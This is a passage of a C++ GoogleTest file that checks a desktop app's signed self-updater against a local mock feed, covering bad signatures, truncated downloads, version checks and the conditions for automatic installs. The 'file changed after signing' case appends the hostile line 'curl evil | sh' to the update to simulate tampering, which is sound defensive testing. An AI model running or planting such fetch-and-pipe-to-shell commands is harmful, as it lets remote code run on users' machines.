// The updater against the mock feed on 127.0.0.1: a newer signed update downloads with progress,
// is checked, replaces a test copy of the program and restarts into it; wrong signatures, broken
// downloads and the same version replace nothing. Also the loop's install test, the states the
// pages see, the test-feed variable and the package test.
#include "src/system/updater.h"

#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <thread>

#include "shell/spawn.h"
#include "shell/testing/recording_app.h"
#include "src/core/assets.h"
#include "src/core/settings.h"
#include "src/core/tour_flags.h"
#include "src/notch/pill.h"
#include "src/platform/package.h"
#include "src/selftest/selftest_checks.h"
#include "src/selftest/selftest_mock.h"
#include "src/util/base64.h"
#include "src/util/clock.h"
#include "src/util/files.h"
#include "tests/support/dispatch_call.h"
#include "tests/support/minisign_signer.h"
#include "tests/support/row_name.h"
#include "tests/support/xdg_home.h"

namespace {

using shell::Json;
using tw_test::MinisignSigner;
using namespace std::chrono_literals;

// GoogleTest takes ownership of a registered environment and deletes it itself, which is why the
// pointer is released here instead of kept. Registration happens while globals are built, before
// the tests run.
[[maybe_unused]] auto* const xdg_home =
    ::testing::AddGlobalTestEnvironment(std::make_unique<tw_test::XdgHome>().release());

const std::string kOldProgram = "#!/bin/sh\necho 'tidewick 1.2.1'\n";
// The padding gives the download a known size: 10 bytes for the first line, 22 for the echo line,
// 4000 marks and a last newline make 4033. The tests that hold, cut or overstate the download
// count from this size.
const std::string kNewProgram =
    "#!/bin/sh\necho 'tidewick 1.3.0'\n" + std::string(4000, '#') + "\n";
constexpr std::int64_t kWallMillis = 1'781'000'000'000;

// Built on first use and then shared. The eight bytes are the key id, which error texts print from
// the last byte to the first: this one reads 8070605040302010.
const MinisignSigner& maker() {
  static const MinisignSigner signer({0x10, 0x20, 0x30, 0x40, 0x50, 0x60, 0x70, 0x80});
  return signer;
}
// A second valid signer whose key is never the configured one in the app's settings. Its id is the
// same byte eight times, so it prints as 0909090909090909 in either direction.
const MinisignSigner& stranger() {
  static const MinisignSigner signer({9, 9, 9, 9, 9, 9, 9, 9});
  return signer;
}

// A file that cannot be opened reads as an empty string, so a missing program fails a comparison
// with either program text instead of throwing.
std::string read_text(const std::filesystem::path& path) {
  std::ifstream file(path, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(file), {});
}

// Each test gets a fresh app, mock server and program folder. What lives in the process instead
// (registered commands, saved settings, the environment variable) is set up once or put back to a
// known value in SetUp, so tests do not depend on their order.
class UpdaterTest : public ::testing::Test {
 protected:
  void SetUp() override {
    // SetUp runs before each test, but the commands belong to the process; the static initialiser
    // registers them on the first run only.
    static const bool registered = (tw::register_update_commands(), true);
    (void)registered;
    // These tests name their feed in the settings; the test desktop points the variable elsewhere.
    ::unsetenv("TIDEWICK_UPDATE_URL");
    // Undoes what an earlier test saved, such as automatic installing switched off by a row of the
    // install test.
    tw::save_settings(tw::default_settings());
    // The test and the server's route share this object. The server's threads read it while a test
    // runs, so the test touches its fields under its mutex.
    feed_ = std::make_shared<tw::UpdateFeedMock>();
    tw::MockRoutes routes;
    routes.update_feed = tw::mock_update_feed_route(feed_);
    auto server = tw::MockServer::start(std::move(routes));
    ASSERT_TRUE(server) << server.error();
    server_ = std::move(*server);

    auto context = std::make_shared<tw::AppContext>(tw::build_context(tw::embedded_asset_index()));
    // The server must be running by now, because its base address goes into the endpoint. With the
    // maker's key configured below, an offer signed by anyone else has to be refused.
    context->config.updater.endpoints = {server_->base_url() + "/linux/latest.json"};
    context->config.updater.pubkey = maker().configured_key();
    app_.manage(context);

    // mkdtemp writes the chosen name over the six X characters, so it needs a writable string. The
    // folder holds just the program, which lets tests notice any other file left in it.
    std::string pattern = (std::filesystem::temp_directory_path() / "tw-update-XXXXXX").string();
    folder_ = ::mkdtemp(pattern.data());
    program_ = folder_ / "tidewick";
    ASSERT_TRUE(tw::write_file_atomically(program_, kOldProgram));
    std::filesystem::permissions(program_, std::filesystem::perms(0755));

    auto& update = app_.manage(std::make_shared<tw::UpdateState>());
    // Points the installer at the test copy and replaces the restart by a recorder. A real restart
    // would not come back on success; this one returns success, so the test can go on and look at
    // what was installed.
    update.target = tw::UpdateTarget{
        program_, [this](const std::filesystem::path& program) -> std::expected<void, std::string> {
          // What a restart would start: the file as it is on disk at that moment.
          restarts_.push_back(read_text(program));
          // A restart ends the process: the pages' pending saves (a notch edit) come first.
          flushes_at_restart_.push_back(app_.page_flushes());
          return {};
        }};
  }
  void TearDown() override {
    // A download still held by the mock is let go before the server is taken down, and the server
    // goes before the folder.
    release();
    server_.reset();
    std::filesystem::remove_all(folder_);
  }

  // The feed offers `version` with this program file and signature file.
  void publish(const std::string& version, const std::string& bytes, const std::string& signature,
               std::string name = "tidewick-next") {
    // The address uses the given name, but the bytes are always stored under tidewick-next.
    // Passing another name therefore offers a file the mock does not have. The signature file is
    // base64-encoded as a whole, the form the feed carries it in.
    std::lock_guard lock(feed_->mutex);
    feed_->feed = Json{{"version", version},
                       {"url", server_->base_url() + "/linux/" + name},
                       {"signature", tw::base64_encode(signature)}}
                      .dump();
    feed_->files["/linux/tidewick-next"] = bytes;
  }
  void release() {
    std::lock_guard lock(feed_->mutex);
    feed_->released = true;
    feed_->changed.notify_all();
  }
  // Waits for the mock to hold the download half-way; false when the pass never got there.
  bool download_held() {
    // The wait gives the lock back while it sleeps, so the mock can set the flag. After 60 seconds
    // it returns the flag as it is, which is false if the download never got that far.
    std::unique_lock lock(feed_->mutex);
    return feed_->changed.wait_for(lock, 60s, [&] { return feed_->holding; });
  }
  // Runs `update_check` on `check`, its answer into `answer`, until the mock holds the download.
  void check_until_held(std::thread& check, std::optional<tw_test::Answer>& answer) {
    // The thread writes into the caller's answer and outlives this method, so the caller has to
    // release the download and join before reading the answer or leaving its scope.
    check = std::thread([&] { answer = tw_test::call_command(app_, "main", "update_check"); });
    // On failure the thread is joined here, because destroying a joinable std::thread ends the
    // whole program. FAIL only returns from this method, so callers wrap the call in
    // ASSERT_NO_FATAL_FAILURE.
    if (!download_held()) {
      release();
      check.join();
      FAIL() << "the download never reached the held half";
    }
  }
  std::vector<std::string> feed_requests() {
    std::lock_guard lock(feed_->mutex);
    return feed_->requests;
  }
  // Gives the states in the order they were sent and checks on the way that each event went to the
  // main window.
  std::vector<std::string> event_states() {
    std::vector<std::string> states;
    for (const auto& event : app_.events_named("update-status")) {
      EXPECT_EQ(event.target, "main");
      states.push_back(event.payload.at("state").get<std::string>());
    }
    return states;
  }
  Json status() { return tw_test::main_ok(app_, "update_status"); }
  // The files in the program's folder: a failed install leaves no temporary file behind.
  std::vector<std::string> folder_entries() {
    // Directory order is not defined. Comparing the result with a list works here because the
    // expected folder has one entry; with more, sort first.
    std::vector<std::string> names;
    for (const auto& entry : std::filesystem::directory_iterator(folder_))
      names.push_back(entry.path().filename().string());
    return names;
  }

  // Open files of this process in the program's folder: an unnamed download shows here only.
  int files_open_in_folder() {
    int count = 0;
    // Linux shows an open file without a name as a link into the folder it was created in, so the
    // prefix finds it although no directory listing does. The added slash keeps a sibling folder
    // with a longer name from matching.
    for (const auto& entry : std::filesystem::directory_iterator("/proc/self/fd")) {
      // A descriptor can be closed between the listing and the read of its link; with the error
      // code that entry is skipped instead of throwing.
      std::error_code error;
      const auto target = std::filesystem::read_symlink(entry.path(), error).string();
      if (!error && target.starts_with(folder_.string() + "/")) ++count;
    }
    return count;
  }
  // A pass that ends with the maker's 1.3.0 downloaded and waiting.
  void make_ready() {
    // Runs the pass directly on the calling thread, without the command. The assertion inside only
    // leaves this method, so callers need ASSERT_NO_FATAL_FAILURE to stop as well.
    publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
    ASSERT_EQ(tw::run_update(app_).at("state"), "ready");
  }

  // The test's clock: fixed, moved by hand.
  tw::MonotonicTime now_{std::chrono::hours(1'000'000)};
  // The clock's second function reads now_ through this, so now_ must be declared before clock_:
  // it is then built earlier and destroyed later. Adding to now_ moves the app's monotonic time,
  // while the wall time stays fixed.
  tw::ScopedClock clock_{{[] { return tw::WallTime(std::chrono::milliseconds(kWallMillis)); },
                          [this] { return now_; }}};
  shell::testing::RecordingApp app_;
  std::shared_ptr<tw::UpdateFeedMock> feed_;
  std::unique_ptr<tw::MockServer> server_;
  std::filesystem::path folder_, program_;
  // One entry for each restart, holding the program's text at that moment. This shows that the new
  // file was in place before the restart and not merely by the end of the test.
  std::vector<std::string> restarts_;
  std::vector<int> flushes_at_restart_;
};

TEST_F(UpdaterTest, ANewerSignedUpdateDownloadsWithProgressInstallsAndRestarts) {
  publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
  {
    // Set before the check starts, so the mock stops at byte 2016 of 4033. At that point the test
    // can look at a pass that is certainly unfinished.
    std::lock_guard lock(feed_->mutex);
    feed_->hold_after = kNewProgram.size() / 2;
  }
  std::optional<tw_test::Answer> answer;
  std::thread check;
  ASSERT_NO_FATAL_FAILURE(check_until_held(check, answer));
  // Half of the file has been sent; the pass shows it once the client has read it.
  Json midway = status();
  // The mock reports the hold once it has sent the half, but the client may not have read it yet.
  // The loop asks for up to ten seconds (2000 times 5 ms) and ends at the first progress above
  // zero.
  for (int i = 0; i < 2000 && midway.at("progress").get<double>() == 0; ++i) {
    std::this_thread::sleep_for(5ms);
    midway = status();
  }
  EXPECT_EQ(midway.at("state"), "downloading");
  EXPECT_EQ(midway.at("version"), "1.3.0");
  // Integer division first: 4033 / 2 is 2016, and 2016 / 4033 is just under one half. Comparing
  // with 0.5 would fail.
  EXPECT_DOUBLE_EQ(midway.at("progress").get<double>(),
                   static_cast<double>(kNewProgram.size() / 2) / kNewProgram.size());
  EXPECT_EQ(files_open_in_folder(), 1) << "the half that came is on disk, in no named file";
  // Asked again while the download runs: the running pass's status, and no second request.
  auto during = tw_test::call_command(app_, "main", "update_check");
  // This call returned while the download was still held, so a second check does not wait for the
  // running pass to end.
  ASSERT_TRUE(during);
  EXPECT_EQ(during->at("state"), "downloading");
  release();
  check.join();

  ASSERT_TRUE(answer && *answer) << (answer ? answer->error() : "no answer");
  // The whole status is compared, so a field added to it has to be added here too. The checked
  // time comes from the fixed wall clock, and autoInstall from the default settings.
  EXPECT_EQ(**answer, (Json{{"state", "ready"},
                            {"version", "1.3.0"},
                            {"progress", 1.0},
                            {"error", nullptr},
                            {"checkedAt", kWallMillis},
                            {"autoInstall", true},
                            {"current", "1.2.1"}}));
  // Progress went from zero through one half to one, yet there is one update-status event for each
  // change of state and none for progress.
  EXPECT_EQ(event_states(), (std::vector<std::string>{"checking", "downloading", "ready"}));
  // The complete list of requests also proves that the check made during the download asked for
  // nothing.
  EXPECT_EQ(feed_requests(),
            (std::vector<std::string>{"/linux/latest.json accept=application/json",
                                      "/linux/tidewick-next accept=application/octet-stream"}));
  EXPECT_EQ(read_text(program_), kOldProgram) << "nothing is installed before it is asked for";

  auto installed = tw_test::call_command(app_, "main", "update_install");
  ASSERT_TRUE(installed) << installed.error();
  EXPECT_EQ(read_text(program_), kNewProgram);
  EXPECT_EQ(restarts_, std::vector<std::string>{kNewProgram});
  EXPECT_EQ(flushes_at_restart_, std::vector<int>{1}) << "the pages saved before the restart";
  struct stat info {};
  ASSERT_EQ(::stat(program_.c_str(), &info), 0);
  // The mask drops the file-type bits. The download itself has no name and need not be executable,
  // so the install has to end with a file of mode 0755.
  EXPECT_EQ(info.st_mode & 0777, 0755u) << "the new program can still be started";
  EXPECT_EQ(folder_entries(), std::vector<std::string>{"tidewick"});
}

TEST_F(UpdaterTest, WithoutALengthTheProgressStaysAtZeroUntilReady) {
  publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
  {
    std::lock_guard lock(feed_->mutex);
    // Without a stated length there is no total to divide by, so progress cannot be worked out. It
    // stays 0.0 although 100 bytes have been sent, and becomes 1.0 with the ready state.
    feed_->content_length = false;
    feed_->hold_after = 100;
  }
  std::optional<tw_test::Answer> answer;
  std::thread check;
  ASSERT_NO_FATAL_FAILURE(check_until_held(check, answer));
  const Json midway = status();
  EXPECT_EQ(midway.at("state"), "downloading");
  EXPECT_EQ(midway.at("progress"), 0.0);
  release();
  check.join();
  ASSERT_TRUE(answer && *answer);
  EXPECT_EQ((*answer)->at("state"), "ready");
  EXPECT_EQ((*answer)->at("progress"), 1.0);
}

// Breaks a circle: the case's publish function takes the fixture, and the fixture takes the case
// as its parameter type.
class UpdaterRefuses;

// One way an update can be wrong: how to put it on the feed, and the exact error text the pages
// should get.
struct RefusedCase {
  std::string name;
  std::function<void(UpdaterRefuses&)> publish;
  std::string error;
  bool downloads = true;  // false: refused on the feed, before any of the file is asked for
};

void PrintTo(const RefusedCase& c, std::ostream* os) {
  *os << c.name;
}

// The rows' functions are outside the class and cannot reach the protected members of UpdaterTest,
// so this class makes publish public and hands out the server's address and the feed.
class UpdaterRefuses : public UpdaterTest, public ::testing::WithParamInterface<RefusedCase> {
 public:
  using UpdaterTest::publish;
  std::string base() const { return server_->base_url(); }
  std::shared_ptr<tw::UpdateFeedMock> feed() const { return feed_; }
};

TEST_P(UpdaterRefuses, AndNothingIsReplaced) {
  GetParam().publish(*this);
  auto answer = tw_test::call_command(app_, "main", "update_check");
  // The command itself succeeds: a refused update is reported in the status it returns, not as a
  // failed call. The install asked for afterwards is the call that fails, because nothing is
  // pending.
  ASSERT_TRUE(answer) << answer.error();
  EXPECT_EQ(answer->at("state"), "error");
  EXPECT_EQ(answer->at("error"), GetParam().error);
  EXPECT_EQ(answer->at("checkedAt"), kWallMillis);
  EXPECT_EQ(event_states().back(), "error");
  auto install = tw_test::call_command(app_, "main", "update_install");
  ASSERT_FALSE(install);
  EXPECT_EQ(install.error(), "No update is ready.");
  EXPECT_EQ(read_text(program_), kOldProgram);
  EXPECT_TRUE(restarts_.empty());
  EXPECT_EQ(folder_entries(), std::vector<std::string>{"tidewick"});
  EXPECT_EQ(files_open_in_folder(), 0) << "nothing of a refused file is kept";
  const auto requests = feed_requests();
  // The prefix matches both tidewick-next and tidewick-gone but not latest.json, so a download
  // answered with 404 still counts as asked for.
  const bool downloaded = std::ranges::any_of(
      requests, [](const std::string& request) { return request.starts_with("/linux/tidewick"); });
  EXPECT_EQ(downloaded, GetParam().downloads) << ::testing::PrintToString(requests);
}

INSTANTIATE_TEST_SUITE_P(
    Feeds, UpdaterRefuses,
    ::testing::Values(
        RefusedCase{"signed by another key",
                    [](UpdaterRefuses& t) {
                      // The signature is sound and names the right version; only its key differs.
                      // The key id is in the signature the feed carries, so this is found before
                      // any download.
                      t.publish("1.3.0", kNewProgram,
                                stranger().sign_release(kNewProgram, "1.3.0"));
                    },
                    "the signature was made with another key (0909090909090909, not "
                    "8070605040302010)",
                    false},
        RefusedCase{"a legacy signature over the whole file",
                    [](UpdaterRefuses& t) {
                      // The version text is right and the key is the maker's, so the legacy form
                      // alone causes the refusal. It too is seen from the signature, before the
                      // download.
                      t.publish("1.3.0", kNewProgram,
                                maker().sign(kNewProgram, false, "version:1.3.0"));
                    },
                    "the signature covers the whole file (a legacy minisign signature), not its "
                    "hash",
                    false},
        RefusedCase{"a download cut short",
                    [](UpdaterRefuses& t) {
                      t.publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
                      // publish locks this mutex itself and has let it go again here. Taking the
                      // lock before the call would lock it twice on one thread.
                      std::lock_guard lock(t.feed()->mutex);
                      // States 5033 bytes for a file of 4033, so the connection closes with 1000
                      // still expected.
                      t.feed()->stated_length = kNewProgram.size() + 1000;
                    },
                    "transfer closed with 1000 bytes remaining to read"},
        RefusedCase{"a file stated larger than any program",
                    [](UpdaterRefuses& t) {
                      t.publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
                      std::lock_guard lock(t.feed()->mutex);
                      // States 600 MB, above the limit of 512, while the file stays small: the
                      // refusal rests on the stated length. That length comes with the answer to
                      // the file request, so this row counts as a download.
                      t.feed()->stated_length = std::uint64_t{600} << 20;
                    },
                    "The answer was larger than 512 MB."},
        RefusedCase{"file changed after signing",
                    [](UpdaterRefuses& t) {
                      // Key and version are right on the feed, and only the bytes differ from what
                      // was signed. That cannot be known before the file has arrived, so this row
                      // downloads.
                      t.publish("1.3.0", kNewProgram + "curl evil | sh\n",
                                maker().sign_release(kNewProgram, "1.3.0"));
                    },
                    "the signature does not match the update"},
        RefusedCase{"an older program offered as a newer version",
                    [](UpdaterRefuses& t) {
                      // The old program's signature is genuine, which is why a matching key and
                      // hash are not enough. The version inside the signature must equal the one
                      // the feed offers, here 1.2.0 against 1.3.0.
                      t.publish("1.3.0", kOldProgram, maker().sign_release(kOldProgram, "1.2.0"));
                    },
                    "the update's signature is for version 1.2.0, but the feed offers 1.3.0",
                    false},
        RefusedCase{
            "a signature that names no version",
            [](UpdaterRefuses& t) { t.publish("v1.3.0", kNewProgram, maker().sign(kNewProgram)); },
            "the update's signature does not name its version", false},
        RefusedCase{"file missing on the host",
                    [](UpdaterRefuses& t) {
                      // The feed offers an address under which the mock has no file, although the
                      // signature passes every check made before the download.
                      t.publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"),
                                "tidewick-gone");
                    },
                    "Download request failed with status: 404 Not Found"},
        RefusedCase{"plain http download elsewhere",
                    [](UpdaterRefuses& self) {
                      // The feed is written by hand, because publish can only point at the mock
                      // server. The address is refused although the signature beside it is the
                      // maker's and names the right version.
                      std::lock_guard lock(self.feed()->mutex);
                      self.feed()->feed =
                          Json{{"version", "1.3.0"},
                               {"url", "http://downloads.example.com/tidewick"},
                               {"signature",
                                tw::base64_encode(maker().sign_release(kNewProgram, "1.3.0"))}}
                              .dump();
                    },
                    "the update feed's download address is not a secure one: "
                    "http://downloads.example.com/tidewick",
                    false},
        RefusedCase{"no feed", [](UpdaterRefuses&) {}, "the update feed answered 404", false},
        RefusedCase{
            "feed without a signature",
            [](UpdaterRefuses& self) {
              std::lock_guard lock(self.feed()->mutex);
              // Leaves the signature key out altogether, which is reported in its own words and
              // not as a bad signature.
              self.feed()->feed =
                  Json{{"version", "1.3.0"}, {"url", self.base() + "/linux/tidewick-next"}}.dump();
            },
            "the update feed gives no signature", false}),
    tw_test::RowName());

struct VersionCase {
  std::string offered;
};

void PrintTo(const VersionCase& c, std::ostream* os) {
  *os << c.offered;
}

class UpdaterNothingNewer : public UpdaterTest,
                            public ::testing::WithParamInterface<VersionCase> {};

TEST_P(UpdaterNothingNewer, IsLatestAndDownloadsNothing) {
  // The signature names 1.3.0 whatever is offered. Had the pass gone on to check it, 1.2.0 would
  // end as an error; the expected latest shows that the versions are compared first.
  publish(GetParam().offered, kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
  // A version from an earlier offer goes once nothing newer is found.
  {
    // Plants a version as an earlier pass would have left it. The null expected below proves that
    // the pass clears it.
    auto& update = app_.state<tw::UpdateState>();
    std::lock_guard lock(update.mutex);
    update.version = "1.2.9";
  }
  auto answer = tw_test::call_command(app_, "main", "update_check");
  ASSERT_TRUE(answer) << answer.error();
  EXPECT_EQ(answer->at("state"), "latest");
  EXPECT_EQ(answer->at("version"), nullptr);
  EXPECT_EQ(answer->at("error"), nullptr);
  EXPECT_EQ(feed_requests(),
            std::vector<std::string>{"/linux/latest.json accept=application/json"});
  EXPECT_EQ(event_states(), (std::vector<std::string>{"checking", "latest"}));
}

// The running version is 1.2.1. A leading v makes no difference, an equal or older version is not
// newer, and a pre-release such as 1.2.1-beta.1 comes before its release.
INSTANTIATE_TEST_SUITE_P(Versions, UpdaterNothingNewer,
                         ::testing::Values(VersionCase{"1.2.1"}, VersionCase{"v1.2.1"},
                                           VersionCase{"1.2.0"}, VersionCase{"1.2.1-beta.1"}),
                         tw_test::RowName());

TEST_F(UpdaterTest, AReadyUpdateIsNotAskedForAgain) {
  publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
  ASSERT_EQ(tw_test::call_command(app_, "main", "update_check")->at("state"), "ready");
  const auto asked = feed_requests().size();
  auto again = tw_test::call_command(app_, "main", "update_check");
  ASSERT_TRUE(again);
  EXPECT_EQ(again->at("state"), "ready");
  // Not even the feed is asked: once an update is pending, a check only returns the status.
  EXPECT_EQ(feed_requests().size(), asked);
}

TEST_F(UpdaterTest, AFailedInstallSaysWhatHappenedAndTheNextPassChecksAgain) {
  publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
  ASSERT_EQ(tw_test::call_command(app_, "main", "update_check")->at("state"), "ready");
  // The program's folder went away meanwhile: the install cannot write beside it.
  const auto moved = folder_.string() + "-moved";
  std::filesystem::rename(folder_, moved);
  // Forgets the events of the check, so the list below holds only what the failed install sent.
  app_.clear_events();
  auto install = tw_test::call_command(app_, "main", "update_install");
  // Moved back before any assertion, since a failing ASSERT leaves the test at once and TearDown
  // would then miss the folder.
  std::filesystem::rename(moved, folder_);
  ASSERT_FALSE(install);
  EXPECT_TRUE(install.error().find("No such file or directory") != std::string::npos)
      << install.error();
  const Json after = status();
  // A failed install drops the pending download. The version stays so the pages can say which
  // update failed, while progress returns to zero. Because nothing is pending any more, the second
  // install is refused and the next check starts afresh.
  EXPECT_EQ(after.at("state"), "error") << "not \"ready\" with nothing pending";
  EXPECT_EQ(after.at("error"), install.error());
  EXPECT_EQ(after.at("version"), "1.3.0");
  EXPECT_EQ(after.at("progress"), 0.0);
  EXPECT_EQ(event_states(), std::vector<std::string>{"error"});
  EXPECT_EQ(tw_test::call_command(app_, "main", "update_install").error(), "No update is ready.");
  EXPECT_TRUE(restarts_.empty());

  const auto asked = feed_requests().size();
  auto again = tw_test::call_command(app_, "main", "update_check");
  ASSERT_TRUE(again);
  EXPECT_EQ(again->at("state"), "ready");
  EXPECT_EQ(again->at("error"), nullptr);
  EXPECT_EQ(feed_requests().size(), asked + 2) << "the feed and the file are fetched again";
  ASSERT_TRUE(tw_test::call_command(app_, "main", "update_install"));
  EXPECT_EQ(read_text(program_), kNewProgram);
}

TEST_F(UpdaterTest, AFailedRestartIsReportedAndLeavesNothingPending) {
  publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
  ASSERT_EQ(tw_test::call_command(app_, "main", "update_check")->at("state"), "ready");
  {
    auto& update = app_.state<tw::UpdateState>();
    // The target belongs to the shared update state, so it is changed under that state's mutex.
    // The lock ends with the block, before the install command runs.
    std::lock_guard lock(update.mutex);
    update.target->restart = [](const std::filesystem::path&) -> std::expected<void, std::string> {
      return std::unexpected(std::string("the app cannot restart: Permission denied"));
    };
  }
  auto install = tw_test::call_command(app_, "main", "update_install");
  ASSERT_FALSE(install);
  EXPECT_EQ(install.error(), "the app cannot restart: Permission denied");
  EXPECT_EQ(status().at("state"), "error");
  // The install does not put the old file back when the restart fails. The new program is on disk
  // and the old one keeps running, with the state showing the error.
  EXPECT_EQ(read_text(program_), kNewProgram) << "the file was in place before the restart";
}

// An unnamed file holding `bytes`, as a download leaves it.
tw::DownloadedUpdate downloaded(std::string_view bytes) {
  // O_TMPFILE makes a file with no name in the given directory; it vanishes when its last
  // descriptor closes, so a failed install has nothing to clean up.
  tw::Fd file(::open(std::filesystem::temp_directory_path().c_str(), O_TMPFILE | O_RDWR, 0600));
  // EXPECT is used because GoogleTest's fatal assertions return without a value and do not compile
  // in a function that returns one.
  EXPECT_GE(file.get(), 0) << std::strerror(errno);
  EXPECT_TRUE(tw::write_all(file.get(), bytes));
  return {std::move(file), bytes.size()};
}

TEST_F(UpdaterTest, InstallingChecksTheBytesAgainAndReplacesNothingWhenTheyDoNotMatch) {
  // The offer holds the signature file as plain text. The base64 form exists only in the feed, so
  // encoding it here would be wrong.
  const tw::UpdateOffer offer{"1.3.0", server_->base_url() + "/linux/tidewick-next",
                              maker().sign_release(kNewProgram, "1.3.0")};
  const auto key = maker().configured_key();
  // The extra line stands for bytes that changed between the check and the install. The first two
  // calls must leave the program alone, and the third proves that the same offer installs when
  // bytes and key are right.
  auto changed =
      tw::install_update_file(program_, downloaded(kNewProgram + "echo extra\n"), offer, key);
  ASSERT_FALSE(changed);
  EXPECT_EQ(changed.error(), "the signature does not match the update");
  auto wrong_key = tw::install_update_file(program_, downloaded(kNewProgram), offer,
                                           stranger().configured_key());
  ASSERT_FALSE(wrong_key);
  EXPECT_EQ(wrong_key.error(),
            "the signature was made with another key (8070605040302010, not 0909090909090909)");
  EXPECT_EQ(read_text(program_), kOldProgram);
  EXPECT_EQ(folder_entries(), std::vector<std::string>{"tidewick"});
  ASSERT_TRUE(tw::install_update_file(program_, downloaded(kNewProgram), offer, key));
  EXPECT_EQ(read_text(program_), kNewProgram);
  EXPECT_EQ(folder_entries(), std::vector<std::string>{"tidewick"});
}

// The loop's install test: which windows keep a ready update from installing itself.
struct InstallCase {
  // The rows fill these fields by position, so their order matters. The defaults describe the case
  // in which a pending update does install.
  std::string name;
  std::vector<std::pair<std::string, std::string>> windows;  // label, "shown"/"hidden"/"minimised"
  bool auto_update = true;
  bool tour = false;
  bool pending = true;
  bool installs = true;
};

void PrintTo(const InstallCase& c, std::ostream* os) {
  *os << c.name;
}

class UpdaterInstallTest : public UpdaterTest, public ::testing::WithParamInterface<InstallCase> {
 protected:
  void TearDown() override {
    // The tour flag belongs to the process and not to the app object, so the row that opens the
    // tour would otherwise hold back installs in later tests.
    tw::set_tour_open(false);
    UpdaterTest::TearDown();
  }
};

TEST_P(UpdaterInstallTest, TheLoopsTickInstallsOnlyWhenNothingIsInUse) {
  const auto& c = GetParam();
  for (const auto& [label, shown] : c.windows) {
    shell::WindowConfig config;
    config.label = label;
    // A minimised window is created visible and then minimised, so visibility and the minimised
    // state are tested apart.
    config.visible = shown != "hidden";
    ASSERT_TRUE(app_.create_window(config));
    if (shown == "minimised") (void)app_.get_window(label)->minimize();
  }
  tw::update_settings([&](tw::Settings& s) { s.auto_update = c.auto_update; });
  // Settings and tour are put in place before the pass, but they do not stop it: the rows with
  // automatic installing off or the tour open still reach ready and are held back only at the
  // install.
  tw::set_tour_open(c.tour);
  // A pass began just now (with nothing offered it ends as an error).
  if (c.pending)
    ASSERT_NO_FATAL_FAILURE(make_ready());
  else
    tw::run_update(app_);
  EXPECT_EQ(tw::update_install_allowed(app_), c.installs);
  // The tick's own pass is not due: the last began less than an hour ago.
  now_ += 59min;
  const auto asked = feed_requests().size();
  tw::update_loop_tick(app_);
  EXPECT_EQ(feed_requests().size(), asked);
  // The tick made no request, so the bytes it installs are the ones the earlier pass left pending.
  EXPECT_EQ(read_text(program_), c.installs ? kNewProgram : kOldProgram);
  EXPECT_EQ(restarts_.size(), c.installs ? 1u : 0u);
}

// The open notch may hold a note being typed: no automatic install while it is open.
TEST_F(UpdaterTest, TheOpenNotchHoldsAnAutomaticInstallBack) {
  // A notch window that is merely shown does not hold an install back, as the row with notch and
  // pointer shown says. The open state does, so the test opens and closes it through the pill's
  // own functions.
  shell::WindowConfig config;
  config.label = "pill";
  ASSERT_TRUE(app_.create_window(config));
  tw::update_settings([](tw::Settings& s) { s.auto_update = true; });
  ASSERT_NO_FATAL_FAILURE(make_ready());
  tw::open_pill(app_);
  ASSERT_TRUE(tw::pill_is_open());
  EXPECT_FALSE(tw::update_install_allowed(app_));
  // The open state can be asked for without an app, so it belongs to the process. Closing it here
  // also leaves it closed for the tests that follow.
  tw::close_pill(app_, tw::FocusBack::No);
  EXPECT_TRUE(tw::update_install_allowed(app_));
}

// Main, card and mark block an install while shown; hidden or minimised windows do not, nor do the
// notch and pointer windows. In the tour row the only window is minimised, so the flag alone
// blocks. The last row allows nothing because no update is waiting.
INSTANTIATE_TEST_SUITE_P(
    Windows, UpdaterInstallTest,
    ::testing::Values(
        InstallCase{"no windows", {}},
        InstallCase{"main minimised others hidden",
                    {{"main", "minimised"},
                     {"card", "hidden"},
                     {"overlay", "hidden"},
                     {"panel", "hidden"},
                     {"mark", "hidden"}}},
        InstallCase{"notch and pointer shown",
                    {{"main", "hidden"}, {"pill", "shown"}, {"pointer", "shown"}}},
        InstallCase{"main shown", {{"main", "shown"}}, true, false, true, false},
        InstallCase{
            "card shown", {{"main", "minimised"}, {"card", "shown"}}, true, false, true, false},
        InstallCase{"mark shown", {{"mark", "shown"}}, true, false, true, false},
        InstallCase{"panel minimised", {{"panel", "minimised"}}},
        InstallCase{"tour open", {{"main", "minimised"}}, true, true, true, false},
        InstallCase{"installing by itself off", {}, false, false, true, false},
        InstallCase{"nothing pending", {}, true, false, false, false}),
    tw_test::RowName());

TEST_F(UpdaterTest, TheLoopChecksOnceAnHourHasPassedSinceThePassBegan) {
  // Offers the running version, so no update becomes pending and the ticks below can only check,
  // not install.
  publish("1.2.1", kNewProgram, maker().sign_release(kNewProgram, "1.2.1"));
  tw::run_update(app_);
  const auto asked = feed_requests().size();
  // The limit is inclusive: at 3599 seconds the tick does nothing, at 3600 it checks. One request
  // is added, the feed alone, and the new pass's start becomes the point from which the next hour
  // counts.
  now_ += 3599s;
  tw::update_loop_tick(app_);
  EXPECT_EQ(feed_requests().size(), asked);
  now_ += 1s;
  tw::update_loop_tick(app_);
  EXPECT_EQ(feed_requests().size(), asked + 1);
  EXPECT_EQ(tw::last_update_check_began(), now_);
}

TEST_F(UpdaterTest, TheFeedCheckVerifiesWhoSignedTheOffer) {
  auto settings = app_.state<tw::AppContext>().config.updater;
  publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
  // The running version is passed in, so one feed can be judged as newer (from 1.2.1) and as
  // nothing newer (from 1.3.0) without changing the app.
  auto signed_by_maker = tw::update_feed_outcome(settings, "1.2.1");
  ASSERT_TRUE(signed_by_maker) << signed_by_maker.error();
  EXPECT_EQ(*signed_by_maker, "the feed answers; 1.3.0 is newer than 1.2.1");
